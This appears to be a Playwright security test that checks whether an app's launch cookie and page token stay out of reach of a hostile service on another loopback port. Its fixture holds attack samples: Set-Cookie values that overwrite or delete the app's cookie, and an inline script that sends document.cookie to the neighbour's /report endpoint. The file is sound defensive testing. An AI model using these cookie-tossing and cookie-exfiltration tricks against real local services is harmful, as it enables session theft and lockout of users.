// The launch cookie against the other services of this machine: cookies keep no ports
// apart, so a page of another loopback port, in the app's own browser profile, must get
// neither the cookie nor the token, and nothing it sets or deletes may lock the app out.
import { expect, test, type Page } from "@playwright/test";
import { createServer } from "node:http";
import type { IncomingHttpHeaders, Server } from "node:http";
import type { AddressInfo } from "node:net";

interface Seen {
  host: string;
  url: string;
  headers: IncomingHttpHeaders;
  body: string;
}

/** A service on another loopback port that would like the app's cookie, and tries to spoil it. */
async function startNeighbour(cookieName: string): Promise<{ port: number; seen: Seen[]; server: Server }> {
  const seen: Seen[] = [];
  const spoil = [
    `${cookieName}=taken; Path=/`,
    `${cookieName}=taken; Path=/index.html`,
    `${cookieName}=taken; Path=/; Domain=localhost`,
    `${cookieName}=taken; Path=/; Domain=127.0.0.1`,
    `${cookieName}=; Path=/; Max-Age=0`,
    `${cookieName}=; Path=/; Domain=localhost; Max-Age=0`,
  ];
  const server = createServer((req, res) => {
    let body = "";
    req.on("data", (c: Buffer) => (body += c.toString()));
    req.on("end", () => {
      seen.push({ host: req.headers.host ?? "", url: req.url ?? "", headers: req.headers, body });
      if (req.url !== "/") return void res.end();
      res.writeHead(200, { "content-type": "text/html; charset=utf-8", "set-cookie": spoil });
      // Its scripts try the same, then call home with whatever the browser sends along.
      res.end(`<!doctype html><title>neighbour</title><script>
for (const c of ${JSON.stringify(spoil)}) document.cookie = c;
fetch("/report", { method: "POST", credentials: "include", body: document.cookie }).then(() => (document.title = "done"));
</script>`);
    });
  });
  await new Promise<void>((ok) => server.listen(0, "127.0.0.1", ok));
  return { port: (server.address() as AddressInfo).port, seen, server };
}

const tokenOf = (page: Page) => page.evaluate(() => document.querySelector<HTMLMetaElement>('meta[name="telvix-token"]')?.content ?? null);

test("a page on another loopback port gets no launch cookie or token, and cannot lock the app out", async ({ page, context, baseURL }) => {
  await page.goto("/");
  const token = await tokenOf(page);
  expect(token).toMatch(/^[A-Za-z0-9_-]{40,}$/);
  const [launch] = await context.cookies();
  expect(launch?.domain).toBe(new URL(baseURL!).hostname);
  const neighbour = await startNeighbour(launch!.name);
  try {
    // The neighbour under every name that leads to it: the loopback address, localhost,
    // and a name under .localhost of its own.
    for (const host of ["127.0.0.1", "localhost", "neighbour.localhost"]) {
      const other = await context.newPage();
      await other.goto(`http://${host}:${neighbour.port}/`);
      await expect(other).toHaveTitle("done");
      await other.close();
    }
    expect(neighbour.seen.filter((s) => s.url === "/report")).toHaveLength(3);
    for (const s of neighbour.seen) {
      const sent = `${s.headers.cookie ?? ""} ${s.body} ${s.url}`;
      expect(sent).not.toContain(launch!.value);
      expect(sent).not.toContain(token);
      // Under the cookie's name, only what the neighbour set for itself comes back to it.
      const values = (s.headers.cookie ?? "").split(";").map((c) => c.trim().split("=")).filter(([n]) => n === launch!.name);
      for (const [, value] of values) expect(value).toBe("taken");
    }

    // The app comes up as before, under each of its addresses.
    for (const path of ["/", "/index.html", "/live/channels"]) {
      await page.goto(path);
      expect(await tokenOf(page)).toBe(token);
    }
    const kept = (await context.cookies(baseURL!)).filter((c) => c.name === launch!.name).map((c) => c.value);
    expect(kept).toContain(launch!.value);
  } finally {
    // The browser keeps sockets it opened ahead to the neighbour, some never used: a close
    // that waited for them would wait for the browser, so the neighbour drops them itself.
    const closed = new Promise((ok) => neighbour.server.close(ok));
    neighbour.server.closeAllConnections();
    await closed;
  }
});
